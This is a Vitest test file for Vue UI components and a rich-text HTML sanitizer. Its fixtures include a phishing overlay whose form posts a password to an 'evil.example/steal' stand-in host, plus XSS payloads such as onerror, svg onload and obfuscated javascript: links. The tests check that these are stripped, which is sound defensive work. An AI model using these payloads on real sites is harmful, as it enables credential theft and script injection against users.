/*
 * Covers the button, the collapsible card wrapper, the fixed bottom bar and the rich text filter.
 * The components are mounted directly and judged by classes, inline styles and events. The filter
 * is tested first as functions from string to string, then through the v-safe-html directive,
 * which has to filter again on each change and takes over clicks on links in document mode.
 */
import { describe, expect, it, vi } from 'vitest'
import { defineComponent, h, nextTick, ref, withDirectives } from 'vue'
import { mount } from '@vue/test-utils'
import MjButton from '@/components/mj-button/mj-button.vue'
import MjCardWarp from '@/components/mj-card-warp/mj-card-warp.vue'
import MjBottomBox from '@/components/mj-bottom-box/mj-bottom-box.vue'
import { sanitizeHtml, vSafeHtml, allowListSanitize, escapeHtml, html } from '@/utils/safeHtml'
import * as update from '@/platform/update'

describe('mj-button', () => {
  it('kinds, plain and the size settings; other attributes reach the button', async () => {
    const onClick = vi.fn()
    const w = mount(MjButton, {
      props: {
        type: 'default',
        plain: true,
        height: '40px',
        fontSize: '30rpx',
        shape: 'circle',
        bgColor: '#123456',
        customStyle: { background: '#abcdef' },
      },
      attrs: { onClick, disabled: true },
      slots: { default: '提交' },
    })
    const el = w.find('button').element as HTMLButtonElement
    expect(w.classes()).toEqual(expect.arrayContaining(['mj-button--default', 'is-plain']))
    expect(el.style.height).toBe('40px')
    // One height setting drives three styles: the line height centres the text, and the circle
    // shape uses the same 40px as its radius.
    expect(el.style.lineHeight).toBe('40px')
    expect(el.style.borderRadius).toBe('40px')
    // rpx sizes become a calc over the --rpx variable, whereas the px height above is passed on
    // unchanged.
    expect(el.style.fontSize).toBe('calc(30 * var(--rpx))')
    // bgColor and customStyle both set a background, and customStyle wins.
    expect(el.style.background).toBe('#abcdef')
    expect(el.disabled).toBe(true)
    // A second button is needed for the click, because test-utils does not fire events on a
    // disabled element.
    const enabled = mount(MjButton, { attrs: { onClick } })
    expect(enabled.classes()).toContain('mj-button--primary')
    await enabled.trigger('click')
    expect(onClick).toHaveBeenCalledTimes(1)
  })
})

describe('mj-card-warp', () => {
  it('starts expanded, toggles the collapse part and emits search from the chip', async () => {
    const w = mount(MjCardWarp, {
      props: { title: '隐患统计', search: '本月', showCollapse: true },
      slots: { collapse: '<p class="fold">明细</p>', default: '<p class="always">合计</p>' },
    })
    expect(w.find('.fold').exists()).toBe(true)
    expect(w.find('.mj-card-warp__toggle').text()).toBe('收起')
    await w.find('.mj-card-warp__toggle').trigger('click')
    expect(w.find('.mj-card-warp__toggle').text()).toBe('展开')
    await nextTick()
    // The default slot lies outside the part that folds, so only the collapse slot disappears.
    expect(w.find('.fold').exists()).toBe(false)
    expect(w.find('.always').exists()).toBe(true)
    await w.find('.mj-card-warp__chip').trigger('click')
    expect(w.emitted('search')).toHaveLength(1)
  })

  it('the extra slot replaces chip and toggle; no chip without search text', () => {
    // showCollapse is on, so the toggle is missing here because of the extra slot alone.
    expect(
      mount(MjCardWarp, { props: { showCollapse: true }, slots: { extra: '<i class="x" />' } })
        .find('.mj-card-warp__toggle')
        .exists(),
    ).toBe(false)
    expect(mount(MjCardWarp).find('.mj-card-warp__chip').exists()).toBe(false)
  })
})

describe('mj-bottom-box', () => {
  it('holds its slot in the fixed bar with a spacer in the page flow', () => {
    const w = mount(MjBottomBox, { slots: { default: '<button class="go">提交</button>' } })
    // A fixed bar takes no room in the page, so the spacer has to exist beside it to keep the last
    // content from being covered.
    expect(w.find('.mj-bottom-box__bar .go').exists()).toBe(true)
    expect(w.find('.mj-bottom-box__spacer').exists()).toBe(true)
    expect(w.find('.mj-bottom-box__bar .mj-safe-bottom').exists()).toBe(true)
  })
})

// the fake sign-in laid over the whole screen by a collaborator's name
const OVERLAY =
  '<a href=https://evil.example/login style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</a>' +
  '<form action="https://evil.example/steal" method="post"><input type=password name=p><button>登录</button></form>'

// The table pairs one input with two results. The inline form for card rows keeps little more than
// simple text tags and some classes. The document form keeps blocks, tables, images and https
// links but no classes, and it turns text-align into an align attribute: 'text-align: RIGHT'
// becomes align="right", while colour and position are dropped.
describe('sanitised rich text', () => {
  // [input, card row (inline), document body]
  it.each([
    [OVERLAY, '请重新登录', '<a href="https://evil.example/login">请重新登录</a>'],
    ['<img src="x" onerror="alert(1)">', '', '<img>'],
    [
      '<img src="https://files.example/a.png" width="20" onerror="alert(1)">',
      '',
      '<img src="https://files.example/a.png" width="20">',
    ],
    ['a<script>alert(1)</script>b', 'ab', 'ab'],
    ['<a href="javascript:alert(1)">x</a>', 'x', '<a>x</a>'],
    ['<a href=" JaVa\tscript:alert(1)">x</a>', 'x', '<a>x</a>'],
    ['<a href="/pages/x?id=1">x</a>', 'x', '<a>x</a>'],
    ['<a href="#/pages/index/account/login">x</a>', 'x', '<a>x</a>'],
    ['<object data="x.swf"></object><svg onload="alert(1)"></svg><style>*{display:none}</style>ok', 'ok', 'ok'],
    ['<span style="color: red" class="n">3</span>人', '<span class="n">3</span>人', '<span>3</span>人'],
    ['<span class="van-overlay van-popup keep">x</span>', '<span class="keep">x</span>', '<span>x</span>'],
    [
      '<h2 style="text-align:center;position:fixed">题</h2><p style="color:red; text-align: RIGHT">日</p>',
      '题日',
      '<h2 align="center">题</h2><p align="right">日</p>',
    ],
    ['<b>粗</b><i>斜</i><br><u>线</u>', '<b>粗</b><i>斜</i><br><u>线</u>', '<b>粗</b><i>斜</i><br><u>线</u>'],
    ['<p align="center">一</p><ul><li>二</li></ul>', '一二', '<p align="center">一</p><ul><li>二</li></ul>'],
    [
      '<table border="1" style="width:100%"><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
      '格',
      '<table><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
    ],
    ['<textarea>t</textarea><select><option>o</option></select><label>l</label>x', 'x', 'x'],
    ['<custom-el onclick="x()">inner</custom-el>', 'inner', 'inner'],
    ['<div id="app" data-x="1" aria-label="a">d</div>', 'd', '<div>d</div>'],
  ])('%s', (input, inline, documentBody) => {
    expect(sanitizeHtml(input)).toBe(inline)
    // Both functions must give identical output for each input, so a change to the rules of one
    // has to be matched in the other.
    expect(allowListSanitize(input)).toBe(inline)
    expect(sanitizeHtml(input, 'document')).toBe(documentBody)
    expect(allowListSanitize(input, 'document')).toBe(documentBody)
  })

  it('record values come out of escapeHtml and html as text', () => {
    // Quotes count as well as angle brackets, so an escaped value cannot end an attribute it is
    // placed in.
    expect(escapeHtml(OVERLAY)).not.toMatch(/[<>"']/)
    expect(escapeHtml(null)).toBe('')
    // The tag function leaves the literal parts of the template as markup and escapes only what is
    // inserted; the number 3 is simply turned into text.
    expect(html`<span class="n">${'<b>1</b>'}</span>${3}人`).toBe('<span class="n">&lt;b&gt;1&lt;/b&gt;</span>3人')
    const host = document.createElement('div')
    // Escaped text has to pass through the filter unharmed: once parsed, it reads exactly like the
    // input and has created no elements.
    host.innerHTML = sanitizeHtml(escapeHtml(OVERLAY))
    expect(host.textContent).toBe(OVERLAY)
    expect(host.querySelector('a, form, input')).toBeNull()
  })

  it('empty values give no markup', () => {
    expect([null, undefined, false, ''].map((v) => sanitizeHtml(v))).toEqual(['', '', '', ''])
  })

  it('v-safe-html sanitises on mount and on every change', async () => {
    const html = ref('<b onclick="x()">1</b>')
    const Host = defineComponent({
      // The render function reads html.value, so a change to the ref renders again and gives the
      // directive a new value to filter.
      setup: () => () => withDirectives(h('p', { class: 'p' }), [[vSafeHtml, html.value]]),
    })
    const w = mount(Host)
    expect(w.find('.p').html()).toBe('<p class="p"><b>1</b></p>')
    html.value = '<i>2</i><script>y()</script>'
    await nextTick()
    expect(w.find('.p').html()).toBe('<p class="p"><i>2</i></p>')
  })

  it('a document link opens outside the app through the platform opener; the view never navigates', async () => {
    // The spy keeps the real opener from running and still returns a promise, as a caller may
    // expect.
    const open = vi.spyOn(update, 'openWithSystem').mockResolvedValue(undefined)
    const body = ref('<p>见<a href="https://gov.example/rule">规定</a>和<a href="javascript:x()">这里</a></p>')
    const Host = defineComponent({
      // The third entry of the tuple is the directive's argument, which selects the document
      // rules; the inline ones would remove the links.
      setup: () => () => withDirectives(h('article', { class: 'doc' }), [[vSafeHtml, body.value, 'document']]),
    })
    const w = mount(Host, { attachTo: document.body })
    const [outside, dead] = w.findAll('.doc a')
    // The event must be cancelable, or defaultPrevented would stay false even after
    // preventDefault.
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
    outside.element.dispatchEvent(ev)
    expect(ev.defaultPrevented).toBe(true)
    expect(open).toHaveBeenCalledWith('https://gov.example/rule')
    // The second link has lost its javascript address in filtering, so there is nothing to open
    // and the count stays at one.
    await dead.trigger('click')
    expect(open).toHaveBeenCalledTimes(1)
    w.unmount()
    // Puts the real function back, since the spy sits on the shared module object.
    open.mockRestore()
  })
})
